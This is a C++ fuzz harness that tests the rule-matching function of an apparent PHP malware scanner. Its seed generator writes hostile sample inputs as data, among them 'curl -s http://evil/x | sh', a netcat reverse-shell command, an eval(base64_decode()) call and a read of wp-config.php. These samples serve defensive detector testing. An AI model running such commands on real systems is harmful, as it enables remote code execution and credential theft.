// Feeds random calls to match_rules over the example pack's pd database: a record, a level
// and key, a script name, a subject and up to ten parameters. The pack (pd database, rules
// whitelists and danger marks) is written at start-up into a temporary root with the builder,
// and an exclude list is compiled there, so every step of a call can run.
//
// What must hold for every call: no fault (the sanitizers watch every read), the answer is
// null or a candidate entry of the called record's candidate list, bits_out is written
// exactly when null is returned, and a second identical call gives the same answer (and the
// same word 0).
//
// Input: byte 0 picks the record (modulo the number of records, request-init included),
// byte 1 is the level (signed), byte 2 picks the key from a small table; then texts, each a
// one-byte length n followed by up to n bytes: the script name, the subject, then the
// parameters (at most ten are captured).
//
// Seeds: corpus/rule_matching/, written by this target when ZARN_WRITE_FUZZ_SEEDS names a
// folder (run it once with -runs=0).
#include <stdlib.h>
#include <unistd.h>
#include <yaml-cpp/yaml.h>

#include <cstdint>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <string>
#include <vector>

#include "core/foundation/fixed_paths.h"
#include "core/foundation/loadstore.h"
#include "core/rules/pd_format.h"
#include "pack.h"
#include "zarn/context.h"
#include "zarn/detect.h"
#include "zarn/exclude.h"
#include "zarn/filter.h"
#include "zarn/foundation.h"
#include "zarn/params.h"
#include "zarn/rules.h"
#include "zarn/settings.h"

namespace {

char g_root[64];
std::string g_marks;
map g_whitelist;
std::vector<const uint8_t *> g_records;
const int32_t kKeys[] = {0, 1, 2, 3, 4, 100, 7, -1};

std::string example_pack()
{
    std::string here = __FILE__;
    return here.substr(0, here.rfind("/fuzz/")) + "/examples/pack.yaml";
}

void collect_record(const char *, const void *, int, int, const void *record)
{
    g_records.push_back(static_cast<const uint8_t *>(record));
}

std::string text(const std::string &s)
{
    return std::string(1, (char)s.size()) + s;
}

void write_seeds(const char *dir)
{
    struct Seed {
        const char *name;
        std::string bytes;
    };
    auto head = [](uint8_t rec, int8_t level, uint8_t key) { return std::string{(char)rec, (char)level, (char)key}; };
    const Seed seeds[] = {
        {"empty", head(0, 0, 0)},
        {"upload", head(0, 0, 5) + text("/var/www/site/wp-content/uploads/x.php")},
        {"eval", head(9, 0, 2) + text("/var/www/site/index.php") + text("e|b|x") +
                     text("eval(base64_decode('aGk='));")},
        {"fopen", head(1, 0, 5) + text("/var/www/site/wp-content/uploads/a.php") + text("f") +
                      text("/var/www/site/wp-config.php") + text("rb")},
        {"socket", head(13, 0, 3) + text("/tmp/x.php") + text("s") + text("tcp://pastebin.com") + text("25")},
        {"shell", head(18, 0, 4) + text("/tmp/a.png.php") + text("x|e|") + text("curl -s http://evil/x | sh") +
                      text("nc -e /bin/sh 1.2.3.4 9")},
        {"include", head(5, -3, 5) + text("/var/www/site/index.php") + text("i") +
                        text("/var/www/site/wp-content/uploads/2026/12/cache.php") + text("/tmp/a.php")},
        {"ten", head(20, 1, 6) + text("/s.php") + text("") + [] {
             std::string s;
             for (int i = 0; i < 12; i++)
                 s += text("http://paste.ee/" + std::to_string(i));
             return s;
         }()},
    };
    for (const Seed &s : seeds) {
        std::string path = std::string(dir) + "/" + s.name;
        FILE *f = fopen(path.c_str(), "wb");
        if (!f)
            abort();
        fwrite(s.bytes.data(), 1, s.bytes.size(), f);
        fclose(f);
    }
}

void cleanup()
{
    zarn_pd_database_deinit();
    zarn_free_exclude_list();
    zarn_set_malware_directory_config(nullptr);
    wl_current_item = nullptr;
    zarn_free_rules_whitelist(&g_whitelist);
    std::error_code ec;
    std::filesystem::remove_all(g_root, ec);
}

// The candidate entries of record: the offsets after the first invalid one.
bool is_candidate_of(const uint8_t *record, const uint8_t *entry)
{
    const uint8_t *list = record + PD_REC_ENTRY_OFFS;
    while (PD_OFF_VALID(load_u64(list)))
        list += 8;
    for (list += 8; PD_OFF_VALID(load_u64(list)); list += 8)
        if (pd_database_map + load_u64(list) == entry)
            return true;
    return false;
}

}  // namespace

extern "C" int LLVMFuzzerInitialize(int *, char ***)
{
    if (const char *seeds = getenv("ZARN_WRITE_FUZZ_SEEDS"))
        write_seeds(seeds);
    snprintf(g_root, sizeof g_root, "/tmp/zarn-fuzz-matching-XXXXXX");
    if (!mkdtemp(g_root) || zarn_set_root(g_root) != 0)
        abort();
    atexit(cleanup);
    packer::PackOptions o;
    o.outroot = g_root;
    o.mmap = false;
    o.only = {"pd", "whitelists", "marks"};
    // With scan gates, so that random texts also meet gates open and closed.
    YAML::Node source = YAML::LoadFile(example_pack());
    source["pd_database"]["scan_gates"] = true;
    packer::write_pack(source, o);
    if (zarn_pd_database_init() != 1 || !pd_database_scratch)
        abort();
    uint64_t rinit = load_u64(pd_database_map + PD_HDR_RINIT_RECORD_OFF);
    if (PD_OFF_VALID(rinit))
        g_records.push_back(pd_database_map + rinit);
    if (zarn_pd_database_func_foreach(collect_record) != 1 || g_records.size() < 2)
        abort();
    g_marks = std::string(g_root) + "/marks";
    zarn_set_malware_directory_config(g_marks.c_str());
    std::string compiled = std::string(g_root) + ZARN_PATH_PD_COMBINED_COMPILED;
    zarn_compile_abs_regex("^/(tmp|var/tmp|dev/shm)/|/uploads?/.*\\.ph(p[0-9]?|tml|ar)$", compiled.c_str(), 0);
    zarn_load_exclude_list(nullptr);
    if (!exclude_pattern)
        abort();
    std::string wl = std::string(g_root) + ZARN_PATH_RULES_WHITELIST;
    zarn_read_whitelist_from_file2(&g_whitelist, wl.c_str(), -1);
    return 0;
}

extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
{
    if (size < 3)
        return 0;
    const uint8_t *record = g_records[data[0] % g_records.size()];
    int32_t level = (int8_t)data[1];
    int32_t key = kKeys[data[2] % (sizeof kKeys / sizeof *kKeys)];
    std::vector<std::string> texts;
    for (size_t at = 3; at < size;) {
        size_t n = data[at++];
        size_t have = size - at < n ? size - at : n;
        texts.emplace_back(reinterpret_cast<const char *>(data) + at, have);
        at += have;
    }
    std::string script = texts.size() > 0 ? texts[0] : "";
    std::string subject = texts.size() > 1 ? texts[1] : "";
    zarn_set_cur_php_fname(script.c_str(), &g_whitelist, 1);
    zarn_free_func_params_new();
    for (size_t i = 2; i < texts.size(); ++i)
        zarn_add_func_param_new(texts[i].c_str(), texts[i].size(), nullptr);

    // Two calls with different values in bits_out: when null is returned both must have
    // written the same word 0 over them.
    uint64_t bits = 0x5a5a5a5a5a5a5a5aull, again = 0xa5a5a5a5a5a5a5a5ull;
    const uint64_t first_sentinel = bits;
    const uint8_t *entry = match_rules(record, subject.data(), subject.size(), level, key, &bits);
    const uint8_t *second = match_rules(record, subject.data(), subject.size(), level, key, &again);
    if (second != entry)
        abort();
    if (entry) {
        if (bits != first_sentinel || again != 0xa5a5a5a5a5a5a5a5ull || !is_candidate_of(record, entry))
            abort();
        if (load_i32(entry + PD_CAND_LEVEL) < level)
            abort();
    } else if (bits != again) {
        abort();
    }
    zarn_free_func_params_new();
    return 0;
}
